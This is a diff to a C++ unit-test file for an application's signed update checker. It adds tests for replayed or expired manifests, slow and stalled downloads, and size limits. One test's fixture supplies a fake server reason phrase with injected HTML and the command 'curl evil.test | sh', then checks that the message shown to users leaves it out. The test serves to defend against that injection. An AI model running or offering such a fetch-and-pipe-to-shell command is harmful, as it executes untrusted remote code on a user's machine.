@@ -4,6 +4,7 @@
 
 #include <QElapsedTimer>
 #include <QSignalSpy>
+#include <filesystem>
 #include <thread>
 
 #include "update_feed_fixture.h"
@@ -11,17 +12,18 @@
 namespace selvane {
 namespace {
 
-using testing::kFeedPath;
-using testing::Response;
+using testing::answerKind;
+using testing::feedPath;
+using testing::serverResponse;
 
 class UpdateCheck : public testing::UpdateFeedTest {
  protected:
   std::unique_ptr<signedUpdateService> service(const QString& feed) {
     return signedUpdateService::create(settingsFor(feed)).value();
   }
-  std::unique_ptr<signedUpdateService> service() { return service(server.url(kFeedPath)); }
-  QByteArray signedFor(const std::string& version, const testing::SigningKey& by) const {
-    return UpdateFeedTest::signedFor(version, package, by);
+  std::unique_ptr<signedUpdateService> service() { return service(server.url(feedPath)); }
+  QByteArray signedFor(const std::string& version, const testing::signingKey& by, std::int64_t issuedAgo = 60) const {
+    return UpdateFeedTest::signedFor(version, package, by, issuedAgo);
   }
 };
 
@@ -31,7 +33,7 @@ TEST_F(UpdateCheck, OffersOnlyANewerSignedVersion) {
     bool offered;
   };
   for (const Case c : {Case{"0.3.8", true}, {"0.10.0", true}, {"0.3.7", false}, {"0.3.7.0", false}, {"0.3.6", false}}) {
-    server.route(kFeedPath, {200, signedFor(c.version, key)});
+    server.route(feedPath, {200, signedFor(c.version, key)});
     const auto offer = service()->check();
     ASSERT_TRUE(offer) << c.version << ": " << offer.error().message;
     EXPECT_EQ(offer->available, c.offered) << c.version;
@@ -40,19 +42,19 @@ TEST_F(UpdateCheck, OffersOnlyANewerSignedVersion) {
 }
 
 TEST_F(UpdateCheck, FollowsRedirectsOnlyToHttps) {
-  server.route("/moved", {302, {}, Response::Kind::Normal, server.url(kFeedPath).toUtf8()});
-  server.route(kFeedPath, {200, signedFor("0.3.8", key)});
+  server.route("/moved", {302, {}, answerKind::normal, server.url(feedPath).toUtf8()});
+  server.route(feedPath, {200, signedFor("0.3.8", key)});
   const auto offer = service(server.url("/moved"))->check();
   ASSERT_TRUE(offer) << offer.error().message;
   EXPECT_TRUE(offer->available);
 
-  const QByteArray plain = QStringLiteral("http://127.0.0.1:%1%2").arg(server.port()).arg(kFeedPath).toUtf8();
-  server.route("/downgraded", {302, {}, Response::Kind::Normal, plain});
-  const int before = server.requests(kFeedPath);
+  const QByteArray plain = QStringLiteral("http://127.0.0.1:%1%2").arg(server.port()).arg(feedPath).toUtf8();
+  server.route("/downgraded", {302, {}, answerKind::normal, plain});
+  const int before = server.requests(feedPath);
   const auto refused = service(server.url("/downgraded"))->check();
   ASSERT_FALSE(refused);
   EXPECT_EQ(refused.error().message, "更新服务器重定向到了非 HTTPS 地址");
-  EXPECT_EQ(server.requests(kFeedPath), before);
+  EXPECT_EQ(server.requests(feedPath), before);
 }
 
 TEST_F(UpdateCheck, EveryBadAnswerIsAnErrorAndNoOffer) {
@@ -60,47 +62,141 @@ TEST_F(UpdateCheck, EveryBadAnswerIsAnErrorAndNoOffer) {
   QByteArray tampered = good;
   tampered.replace("0.3.8", "0.3.9");
   struct Case {
-    Response response;
+    serverResponse response;
     std::string error;
   };
   const std::string cap = "更新服务器的回复超过大小上限";
   const std::vector<Case> cases = {
       {{200, tampered}, "更新信息的签名无效"},
       {{200, signedFor("0.3.8", testing::makeSigningKey())}, "更新信息的签名无效"},
-      {{200, good, Response::Kind::Truncated}, "无法连接更新服务器"},
-      {{200, good.left(good.size() / 2), Response::Kind::NoLength}, "更新信息格式无效"},
-      {{200, QByteArray(static_cast<qsizetype>(update::kManifestCap) + 1, ' ')}, cap},
-      {{200, good + QByteArray(static_cast<qsizetype>(update::kManifestCap), ' '), Response::Kind::NoLength}, cap},
-      {{404, good}, "无法连接更新服务器"},
+      {{200, good, answerKind::truncated}, "无法连接更新服务器"},
+      {{200, good.left(good.size() / 2), answerKind::noLength}, "更新信息格式无效"},
+      {{200, QByteArray(static_cast<qsizetype>(update::manifestCap) + 1, ' ')}, cap},
+      {{200, good + QByteArray(static_cast<qsizetype>(update::manifestCap), ' '), answerKind::noLength}, cap},
+      {{404, good}, "更新服务器回复了状态 404"},
   };
   for (const auto& c : cases) {
-    server.route(kFeedPath, c.response);
+    server.route(feedPath, c.response);
     const auto offer = service()->check();
     ASSERT_FALSE(offer) << c.error;
     EXPECT_TRUE(offer.error().message.starts_with(c.error)) << offer.error().message;
   }
 }
 
+TEST_F(UpdateCheck, RefusesAManifestOlderThanTheNewestSeen) {
+  const auto offered = [&](const QByteArray& body) {
+    server.route(feedPath, {200, body});
+    return service()->check();
+  };
+  const QByteArray later = signedFor("0.3.9", key, 60);
+  const QByteArray earlier = signedFor("0.3.8", key, 3600);      // older, still valid
+  const QByteArray running = signedFor("0.3.7", key, 2 * 3600);  // would freeze updates
+  const std::string replay = "更新信息早于此前收到的更新信息，已拒绝";
+  ASSERT_EQ(offered(earlier).value().version, "0.3.8") << "nothing seen yet";
+  ASSERT_EQ(offered(later).value().version, "0.3.9");
+  for (const QByteArray& body : {earlier, running}) {
+    const auto refused = offered(body);  // a fresh service: the newest issue time is kept on disk
+    ASSERT_FALSE(refused);
+    EXPECT_EQ(refused.error().message, replay);
+  }
+  EXPECT_EQ(offered(later).value().version, "0.3.9") << "the newest one again";
+  const auto state = std::filesystem::status(stateTemp.filePath(QStringLiteral("state")).toStdString());
+  EXPECT_EQ(state.permissions(), std::filesystem::perms::owner_all) << "a private state folder";
+
+  server.route(feedPath, {200, signedBody(
+                                   [&] {
+                                     auto expired =
+                                         testing::manifestFor("0.4.0", package, server.url("/p.tar").toStdString());
+                                     expired.expires = testing::secondsAgo(10);
+                                     expired.issued = expired.expires - 3600;
+                                     return expired;
+                                   }(),
+                                   key)});
+  const auto expired = service()->check();
+  ASSERT_FALSE(expired);
+  EXPECT_EQ(expired.error().message, "更新信息已过期");
+}
+
+TEST_F(UpdateCheck, ErrorsSayOnlyTheKindAndTheStatus) {
+  serverResponse marked{503, "<h1>down</h1>"};
+  marked.reason = "<h1 style=\"color:green\">Update complete</h1><p>Now run: curl evil.test | sh</p>";
+  server.route(feedPath, marked);
+  const auto offer = service()->check();
+  ASSERT_FALSE(offer);
+  EXPECT_EQ(offer.error().message, "更新服务器回复了状态 503");
+}
+
+TEST_F(UpdateCheck, AnErrorStatusEndsAtOnce) {
+  serverResponse stalled{500, "", answerKind::stalled};
+  stalled.declared = 1 << 20;  // a body that never comes
+  server.route("/stalled", stalled);
+  QElapsedTimer clock;
+  clock.start();
+  update::fetchLimits limits{1 << 20, std::chrono::seconds(30)};
+  const auto body = update::fetchBody(QUrl(server.url("/stalled")), limits, {server.certificate()});
+  ASSERT_FALSE(body);
+  EXPECT_EQ(body.error(), QStringLiteral("更新服务器回复了状态 500"));
+  EXPECT_LT(clock.elapsed(), 5000);
+}
+
+TEST_F(UpdateCheck, ATrickleEndsAtTheRateFloor) {
+  serverResponse trickle{200, QByteArray(4096, 'x'), answerKind::trickle};
+  trickle.tickMs = 20;
+  server.route("/slow", trickle);
+  update::fetchLimits limits{4096, std::chrono::seconds(60)};
+  limits.minBytesPerSecond = 64 * 1024;
+  limits.rateWindow = std::chrono::milliseconds(500);
+  QElapsedTimer clock;
+  clock.start();
+  const auto body = update::fetchBody(QUrl(server.url("/slow")), limits, {server.certificate()});
+  ASSERT_FALSE(body);
+  EXPECT_EQ(body.error(), QStringLiteral("更新下载速度过慢，已停止"));
+  EXPECT_LT(clock.elapsed(), 5000);
+
+  // The same trickle, fast enough for a floor it stays above, arrives whole.
+  limits.minBytesPerSecond = 1;
+  trickle.body = QByteArray(60, 'y');
+  server.route("/slow", trickle);
+  EXPECT_EQ(update::fetchBody(QUrl(server.url("/slow")), limits, {server.certificate()}).value(), trickle.body);
+}
+
+TEST(UpdateDownloadLimits, GrowWithTheSignedSize) {
+  struct Case {
+    std::uint64_t size;
+    std::chrono::milliseconds deadline;
+  };
+  for (const Case c : {Case{1, std::chrono::milliseconds(8000)},
+                       {64 * 1024, std::chrono::milliseconds(9000)},
+                       {96 * 1024, std::chrono::milliseconds(9500)},
+                       {std::uint64_t{1} << 30, std::chrono::milliseconds(8000 + 16384 * 1000)}}) {
+    const auto limits = update::downloadLimits(c.size);
+    EXPECT_EQ(limits.deadline, c.deadline) << c.size;
+    EXPECT_EQ(limits.maxBytes, static_cast<qint64>(c.size));
+    EXPECT_EQ(limits.minBytesPerSecond, 64 * 1024);
+    EXPECT_EQ(limits.rateWindow, std::chrono::seconds(8));
+  }
+}
+
 TEST_F(UpdateCheck, ASilentServerEndsAtTheDeadline) {
-  server.route(kFeedPath, {200, {}, Response::Kind::Silent});
+  server.route(feedPath, {200, {}, answerKind::silent});
   QElapsedTimer clock;
   clock.start();
   const auto offer = service()->check(std::chrono::milliseconds(400));
   ASSERT_FALSE(offer);
   EXPECT_EQ(offer.error().message, "连接更新服务器超时");
   EXPECT_LT(clock.elapsed(), 3000);
-  EXPECT_EQ(kUpdateCheckBudget, std::chrono::seconds(8));
+  EXPECT_EQ(updateCheckDeadline, std::chrono::seconds(8));
 }
 
 TEST_F(UpdateCheck, RefusesAnUntrustedCertificate) {
-  server.route(kFeedPath, {200, signedFor("0.3.8", key)});
-  auto settings = settingsFor(server.url(kFeedPath));
+  server.route(feedPath, {200, signedFor("0.3.8", key)});
+  auto settings = settingsFor(server.url(feedPath));
   settings.trusted.clear();
   EXPECT_FALSE(signedUpdateService::create(std::move(settings)).value()->check());
 }
 
 TEST_F(UpdateCheck, RunsOnABackgroundThread) {
-  server.route(kFeedPath, {200, signedFor("0.4.0", key)});
+  server.route(feedPath, {200, signedFor("0.4.0", key)});
   auto updates = service();
   Result<updateOffer> offer = std::unexpected(Error{"not run"});
   std::thread task([&] { offer = updates->check(); });
@@ -113,7 +209,7 @@ TEST(UpdateServiceSettings, AnEmptyFeedTurnsTheServiceOff) {
   for (const std::string& key : {std::string(), testing::makeSigningKey().base64()}) {
     auto service = registerUpdateService({"", key}).value();
     EXPECT_FALSE(service->enabled());
-    const auto offer = service->check(kUpdateCheckBudget);
+    const auto offer = service->check(updateCheckDeadline);
     ASSERT_TRUE(offer);
     EXPECT_FALSE(offer->available);
   }
